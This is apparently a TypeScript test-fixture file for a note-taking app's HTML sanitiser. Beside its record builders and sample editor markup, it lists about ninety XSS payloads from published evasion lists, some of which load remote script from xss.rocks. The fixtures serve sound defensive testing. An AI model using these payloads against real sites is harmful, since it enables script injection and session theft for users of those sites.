// Notes shared by the unit tests, the values the browser tests seed and the benchmark.
import type { NoteRecord } from './note-store';

/** A 1×1 transparent PNG. */
export const TINY_PNG_BASE64 =
  'iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNkYPhfDwAChwGA60e6kgAAAABJRU5ErkJggg==';
/**
 * Joins the base64 to a single header and its one comma. The picture test splits this URL at that
 * comma and takes the second part as the file's content, so the header must stay free of other
 * commas.
 */
export const TINY_PNG_DATA_URL = `data:image/png;base64,${TINY_PNG_BASE64}`;

/** A picture source of about `bytes` characters, as a large photo in a note would be. */
export function largeDataUrl(bytes: number): string {
  // The unit is 48 characters long, a multiple of four, so repeats join without breaking a base64
  // group.
  const unit = 'QUJDREVGR0hJSktMTU5PUFFSU1RVVldYWVo0MTIzNDU2Nzg5';
  // Rounding the repeat count up makes the text long enough, and the slice then cuts it to exactly
  // `bytes` characters. For 100 that is ceil(100 / 48) = 3 repeats, 144 characters, cut to 100;
  // the 23-character header comes on top, giving 123. A count that is no multiple of four ends in
  // a partial base64 group, so use this for size, not for a picture that has to decode. Zero gives
  // the header alone.
  return `data:image/jpeg;base64,${unit.repeat(Math.ceil(bytes / unit.length)).slice(0, bytes)}`;
}

/**
 * Builds a complete record, so a test names only the fields it cares about. Each call creates a
 * new object and a new `blocks` array, so changing one record does not leak into the next test.
 */
export function noteRecord(overrides: Partial<NoteRecord> = {}): NoteRecord {
  // The overrides are spread last and therefore win, field by field and without deep merging:
  // passing `blocks` replaces the whole array, and a field passed as undefined becomes undefined.
  // Related defaults do not follow along. With `{ id: 'n1' }` the block keeps its own id, and with
  // a new `contentHtml` the block content stays empty.
  return {
    id: 'note-1735000000000-abc123',
    title: '周末计划',
    contentHtml: '<p>去公园散步</p>',
    blocks: [{ id: 'text-1735000000000-abc123', type: 'text', content: '' }],
    createdAt: '2026-12-01T02:00:00.000Z',
    updatedAt: '2026-12-01T02:00:00.000Z',
    ...overrides,
  };
}

/** Bodies in the markup the editor page itself writes: they pass the sanitiser unchanged. */
export const EDITOR_MARKUP_BODIES: readonly (readonly [string, string])[] = [
  ['empty body', '<p></p>'],
  ['paragraphs and a line break', '<p>第一行</p><p><br></p><p>第二行</p>'],
  ['inline formats', '<p><b>粗体</b> <i>斜体</i> <u>下划线</u> <strike>删除线</strike></p>'],
  ['headings', '<h1>一级</h1><h2>二级</h2><h3>三级</h3>'],
  ['lists', '<ul><li>苹果</li><li>香蕉</li></ul><ol><li>一</li><li>二</li></ol>'],
  ['block quote', '<blockquote>引用的话</blockquote>'],
  ['div lines', '<div>第一段</div><div><br></div>'],
  ['picture paragraph', `<p><img src="${TINY_PNG_DATA_URL}" alt="笔记图片"></p><p><br></p>`],
  ['stored file picture', '<p><img src="file:///data/user/0/app/cache/ImagePicker/a.jpg" alt="笔记图片"></p>'],
  ['character references', '<p>a &amp; b &lt;tag&gt; &nbsp;&quot;引号&quot; &#39;x&#39; &copy;</p>'],
  ['web link', '<p><a href="https://example.com/a?b=1&amp;c=2">链接</a></p>'],
];

/**
 * Script-injection payloads, taken as facts from the published filter-evasion lists (the OWASP
 * XSS filter evasion cheat sheet and the DOMPurify test fixtures) and written out here.
 */
export const XSS_PAYLOADS: readonly string[] = [
  '<script>window.__xss=1</script>',
  '<SCRIPT SRC=http://xss.rocks/xss.js></SCRIPT>',
  '<IMG SRC="javascript:alert(\'XSS\');">',
  "<IMG SRC=javascript:alert('XSS')>",
  "<IMG SRC=JaVaScRiPt:alert('XSS')>",
  '<IMG SRC=`javascript:alert("RSnake says, \'XSS\'")`>',
  '<IMG """><SCRIPT>alert("XSS")</SCRIPT>">',
  '<IMG SRC=javascript:alert(String.fromCharCode(88,83,83))>',
  '<IMG SRC=# onmouseover="alert(\'xxs\')">',
  '<IMG SRC= onmouseover="alert(\'xxs\')">',
  '<IMG onmouseover="alert(\'xxs\')">',
  '<IMG SRC=/ onerror="alert(String.fromCharCode(88,83,83))"></img>',
  '<img src=x onerror="&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099&#0000114&#0000105&#0000112&#0000116&#0000058&#0000097&#0000108&#0000101&#0000114&#0000116&#0000040&#0000039&#0000088&#0000083&#0000083&#0000039&#0000041">',
  '<IMG SRC=&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;&#97;&#108;&#101;&#114;&#116;&#40;&#39;&#88;&#83;&#83;&#39;&#41;>',
  '<IMG SRC=&#x6A&#x61&#x76&#x61&#x73&#x63&#x72&#x69&#x70&#x74&#x3A&#x61&#x6C&#x65&#x72&#x74&#x28&#x27&#x58&#x53&#x53&#x27&#x29>',
  '<IMG SRC="jav\tascript:alert(\'XSS\');">',
  '<IMG SRC="jav&#x09;ascript:alert(\'XSS\');">',
  '<IMG SRC="jav&#x0A;ascript:alert(\'XSS\');">',
  '<IMG SRC=" &#14;  javascript:alert(\'XSS\');">',
  '<SCRIPT/XSS SRC="http://xss.rocks/xss.js"></SCRIPT>',
  '<BODY onload!#$%&()*~+-_.,:;?@[/|\\]^`=alert("XSS")>',
  '<<SCRIPT>alert("XSS");//\\<</SCRIPT>',
  '<SCRIPT SRC=http://xss.rocks/xss.js?< B >',
  '<IMG SRC="`<javascript:alert>`(\'XSS\')"',
  '<iframe src=http://xss.rocks/scriptlet.html <',
  '</TITLE><SCRIPT>alert("XSS");</SCRIPT>',
  '<INPUT TYPE="IMAGE" SRC="javascript:alert(\'XSS\');">',
  '<BODY BACKGROUND="javascript:alert(\'XSS\')">',
  '<IMG DYNSRC="javascript:alert(\'XSS\')">',
  '<IMG LOWSRC="javascript:alert(\'XSS\')">',
  '<STYLE>li {list-style-image: url("javascript:alert(\'XSS\')");}</STYLE><UL><LI>XSS</br>',
  '<IMG SRC=\'vbscript:msgbox("XSS")\'>',
  "<svg/onload=alert('XSS')>",
  '<svg><script>alert(1)</script></svg>',
  "<BODY ONLOAD=alert('XSS')>",
  '<BGSOUND SRC="javascript:alert(\'XSS\');">',
  '<LINK REL="stylesheet" HREF="javascript:alert(\'XSS\');">',
  '<LINK REL="stylesheet" HREF="http://xss.rocks/xss.css">',
  "<STYLE>@import'http://xss.rocks/xss.css';</STYLE>",
  '<META HTTP-EQUIV="Link" Content="<http://xss.rocks/xss.css>; REL=stylesheet">',
  '<STYLE>BODY{-moz-binding:url("http://xss.rocks/xssmoz.xml#xss")}</STYLE>',
  '<IMG STYLE="xss:expr/*XSS*/ession(alert(\'XSS\'))">',
  '<META HTTP-EQUIV="refresh" CONTENT="0;url=javascript:alert(\'XSS\');">',
  '<META HTTP-EQUIV="refresh" CONTENT="0;url=data:text/html base64,PHNjcmlwdD5hbGVydCgnWFNTJyk8L3NjcmlwdD4K">',
  '<IFRAME SRC="javascript:alert(\'XSS\');"></IFRAME>',
  '<FRAMESET><FRAME SRC="javascript:alert(\'XSS\');"></FRAMESET>',
  '<TABLE BACKGROUND="javascript:alert(\'XSS\')">',
  '<DIV STYLE="background-image: url(javascript:alert(\'XSS\'))">',
  '<DIV STYLE="width: expression(alert(\'XSS\'));">',
  '<BASE HREF="javascript:alert(\'XSS\');//">',
  '<OBJECT TYPE="text/x-scriptlet" DATA="http://xss.rocks/scriptlet.html"></OBJECT>',
  '<EMBED SRC="data:image/svg+xml;base64,PHN2ZyB4bWxuczpzdmc9Imh0dH A6Ly93d3cudzMub3JnLzIwMDAvc3ZnIiB4bWxucz0iaHR0cDovL3d3dy53My5vcmcv MjAwMC9zdmciIHhtbG5zOnhsaW5rPSJodHRwOi8vd3d3LnczLm9yZy8xOTk5L3hs aW5rIiB2ZXJzaW9uPSIxLjAiIHg9IjAiIHk9IjAiIHdpZHRoPSIxOTQiIGhlaWdodD0iMjAw IiBpZD0ieHNzIj48c2NyaXB0IHR5cGU9InRleHQvZWNtYXNjcmlwdCI+YWxlcnQoIlh TUyIpOzwvc2NyaXB0Pjwvc3ZnPg==" type="image/svg+xml" AllowScriptAccess="always"></EMBED>',
  '<a href="javascript:alert(1)">x</a>',
  '<a href="JaVaScRiPt:alert(1)">x</a>',
  '<a href="&#x6A;avascript:alert(1)">x</a>',
  '<a href=" javascript:alert(1)">x</a>',
  '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>',
  '<a href="vbscript:msgbox(1)">x</a>',
  '<form action="javascript:alert(1)"><button>go</button></form>',
  '<form><input type="submit" formaction="javascript:alert(1)"></form>',
  '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)></style></mglyph></table></mtext></math>',
  '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>',
  '<xmp><p title="</xmp><img src=x onerror=alert(1)>"></xmp>',
  '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">',
  '<img src="x` `<script>alert(1)</script>"` `>',
  '<!--<img src="--><img src=x onerror=alert(1)//">',
  '<![CDATA[<img src=x onerror=alert(1)>]]>',
  '<details open ontoggle=alert(1)>',
  '<video><source onerror="alert(1)"></video>',
  '<audio src=x onerror=alert(1)>',
  '<object data="data:text/html,<script>alert(1)</script>"></object>',
  '<img src="data:text/html,<script>alert(1)</script>">',
  '<img src="http://xss.rocks/tracker.png">',
  '<img src="//xss.rocks/tracker.png">',
  '<p style="background:url(http://xss.rocks/a.png)">text</p>',
  '<template><img src=x onerror=alert(1)></template>',
  '<textarea><img src=x onerror=alert(1)></textarea>',
  '<title><img src=x onerror=alert(1)></title>',
  '<p onclick="alert(1)" onmouseover=alert(2)>click</p>',
  '<div id="x" data-x="1" class="c" onpointerenter="alert(1)">a</div>',
  '<isindex type=image src=1 onerror=alert(1)>',
  '<portal src="http://xss.rocks/"></portal>',
  // Admitted sources and links that carry a handler or a style: only the handler and style must go.
  `<img src="${TINY_PNG_DATA_URL}" onerror="window.__xss=1" alt="x">`,
  `<IMG SRC="${TINY_PNG_DATA_URL}" ONLOAD=alert(1) style="position:fixed;inset:0">`,
  '<a href="https://example.com/" onclick="window.__xss=1" style="position:fixed;inset:0;opacity:0">x</a>',
  '<a href="http://example.com/" onmouseover=alert(1) onfocus=alert(2) autofocus>x</a>',
];

/** Plain text of `lines` numbered lines and about `bytes` bytes of UTF-8, as a long copied document. */
export function longPasteText(lines: number, bytes: number): string {
  // Byte budget of one line, with one byte set aside for its newline: 1000 bytes over 10 lines
  // gives 100 - 1 = 99. The floor of 1 keeps the budget positive when there are more lines than
  // bytes.
  const perLine = Math.max(1, Math.floor(bytes / lines) - 1);
  // Mixes three-byte and one-byte characters, 60 bytes in 34 characters, so the byte size and the
  // string length of the result differ clearly.
  const filler = '今天的笔记内容 notes and thoughts, 第二段文字。';
  // Three bytes is the largest answer, which is right for the characters used here. A character
  // outside the basic plane, such as an emoji, takes four bytes, so adding one to the filler or
  // the prefix would make the count too low.
  const utf8Length = (char: string) => (char.charCodeAt(0) < 0x80 ? 1 : char.charCodeAt(0) < 0x800 ? 2 : 3);
  const out: string[] = [];
  for (let i = 1; i <= lines; i += 1) {
    // The number makes each line different. The prefix is written whatever the budget: 100 lines
    // in 500 bytes leave 4 bytes a line, yet the prefix takes 12 to 14, so the text grows to 1391
    // bytes.
    let line = `第 ${i} 行：`;
    let size = [...line].reduce((sum, char) => sum + utf8Length(char), 0);
    for (let k = 0; size + utf8Length(filler[k % filler.length]!) <= perLine; k += 1) {
      // The modulo restarts the filler at its end and keeps the index in range, which is what
      // makes the non-null assertion hold.
      const char = filler[k % filler.length]!;
      line += char;
      size += utf8Length(char);
    }
    out.push(line);
  }
  // Newlines go between the lines, with none at the end: 10 lines of 99 bytes and 9 newlines make
  // 999 of the 1000 bytes asked for. Zero lines give an empty string.
  return out.join('\n');
}
